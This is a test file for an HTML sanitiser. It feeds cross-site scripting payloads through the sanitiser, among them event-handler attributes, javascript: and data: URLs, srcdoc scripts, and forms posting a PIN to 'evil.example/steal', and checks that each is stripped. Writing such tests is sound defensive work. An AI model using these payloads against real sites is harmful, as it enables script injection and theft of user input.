import { OWN_ORIGIN_FRAME_SANDBOX } from '../frame-address';
import { safeFragment, safeHtml, SafeHtmlField } from './safe-html';

/** The cleaned markup, parsed. */
function cleaned(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = safeHtml(html);
  return box;
}

/** Every element and attribute name left, and every attribute value that names an address or code. */
function leftovers(box: HTMLElement): string {
  return Array.from(box.querySelectorAll('*'))
    .map((el) => [el.localName, ...Array.from(el.attributes).map((a) => `${a.name}=${a.value}`)].join(' '))
    .join('\n');
}

describe('safeHtml', () => {
  // payload, what must be gone, the text that stays
  it.each<[string, string, RegExp, string]>([
    ['a picture whose error runs code', '<p>A</p><img src="x" onerror="alert(1)">', /onerror|alert/, 'A'],
    ['a disclosure whose toggle runs code', '<details open ontoggle="alert(1)"><summary>S</summary>B</details>', /ontoggle|alert/, 'SB'],
    ['a javascript: frame', '<p>A</p><iframe src="javascript:alert(1)"></iframe>', /iframe|javascript/, 'A'],
    ['a srcdoc script', '<iframe srcdoc="<script>alert(1)</script>"></iframe><p>A</p>', /iframe|srcdoc|script/, 'A'],
    ['a srcdoc on an http frame', '<iframe src="https://a.example/" srcdoc="<script>alert(1)</script>"></iframe>', /srcdoc|script/, ''],
    ['a form that sends to another site', '<form action="http://evil.example/steal" method="post"><input name="pin"><button>Send</button></form>', /form|input|button|evil|action/, 'Send'],
    ['a lone button with a form address', '<button formaction="http://evil.example/" type="submit">Go</button>', /button|formaction|evil/, 'Go'],
    ['form controls', '<select><option>1</option></select><textarea>t</textarea><output>o</output>', /select|option|textarea|output/, '1to'],
    ['a script element', '<p>A</p><script>alert(1)</script>', /script|alert/, 'A'],
    ['a javascript: link', '<a href="javascript:alert(1)">tap</a>', /javascript|alert/, 'tap'],
    ['a data: page link', '<a href="data:text/html,<script>alert(1)</script>">tap</a>', /data:|script/, 'tap'],
    ['an svg handler', '<svg onload="alert(1)"><circle r="1"></circle></svg>', /onload|alert/, ''],
    ['an object and an embed', '<object data="https://a.example/x.swf"></object><embed src="https://a.example/x.swf">', /object|embed/, ''],
    ['a base address', '<base href="https://evil.example/"><p>A</p>', /base|evil/, 'A'],
    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>A</p>', /meta|refresh/, 'A'],
  ])('removes %s', (_case, payload, gone, text) => {
    const box = cleaned(payload);
    expect(leftovers(box)).not.toMatch(gone);
    expect(box.textContent).toBe(text);
  });

  it('keeps formatting, inline styles, tables, pictures and link targets as they are', () => {
    const html =
      '<h2 style="color: rgb(200, 0, 0); text-align: center;">Title</h2>' +
      '<p><b>Bold</b> <i>it</i> <u>u</u> <sub>2</sub> <a href="https://www.example.org/x" target="_blank">link</a></p>' +
      '<table border="1"><tbody><tr><th>Q</th><td style="background: yellow;">A</td></tr></tbody></table>' +
      '<ul><li>one</li></ul>' +
      '<img src="https://cdn.example.org/a.png" alt="A" width="120" style="float: right;">' +
      '<img src="data:image/png;base64,iVBORw0KGgo=" alt="B">' +
      '<picture><source srcset="https://cdn.example.org/a.webp" type="image/webp"><img src="https://cdn.example.org/a.jpg" alt="C"></picture>' +
      '<details><summary>Answer</summary><p>42</p></details>';
    expect(safeHtml(html)).toBe(html);
  });

  it('keeps an http(s) frame of another origin with its own attributes, and no sandbox', () => {
    const html = '<iframe src="https://video.example.org/embed/7" width="100%" height="260" style="border:0" allowfullscreen=""></iframe>';
    expect(safeHtml(html)).toBe(html);
  });

  it.each([
    ['data:text/html,<script>alert(1)</script>'],
    ['/backends/quorvel/userfiles/pages/video-1.html'],
    ['ftp://files.example.org/x'],
    [''],
  ])('drops a frame of %j', (src) => {
    expect(safeHtml(`<p>a</p><iframe src="${src}"></iframe>`)).toBe('<p>a</p>');
  });

  it("sandboxes a frame of the app's own origin without same-origin rights, whatever sandbox it came with", () => {
    const own = `${location.origin}/backends/quorvel/userfiles/pages/video-1.html`;
    for (const attrs of ['', ' sandbox="allow-scripts allow-same-origin"']) {
      const frame = cleaned(`<iframe src="${own}"${attrs}></iframe>`).querySelector('iframe')!;
      expect(frame.getAttribute('src')).toBe(own);
      expect(frame.getAttribute('sandbox')).toBe(OWN_ORIGIN_FRAME_SANDBOX);
    }
    expect(OWN_ORIGIN_FRAME_SANDBOX.split(' ')).not.toContain('allow-same-origin');
    expect(OWN_ORIGIN_FRAME_SANDBOX.split(' ')).toEqual(expect.arrayContaining(['allow-scripts', 'allow-forms', 'allow-popups']));
  });

  it.each([[undefined], [null], [42], ['']])('gives nothing for %j', (value) => {
    expect(safeHtml(value)).toBe('');
    expect(safeFragment(value).childNodes).toHaveLength(0);
  });
});

describe('SafeHtmlField', () => {
  it('cleans a text once and again only when it changes', () => {
    const marked: string[] = [];
    const field = new SafeHtmlField({ bypassSecurityTrustHtml: (html: string) => (marked.push(html), { html }) } as never);
    const first = field.of('<b>a</b><img src=x onerror=alert(1)>');
    expect(field.of('<b>a</b><img src=x onerror=alert(1)>')).toBe(first);
    expect(marked).toEqual(['<b>a</b><img src="x">']);
    expect(field.of('<script>alert(1)</script>')).toBeNull();
    expect(field.of(undefined)).toBeNull();
  });
});
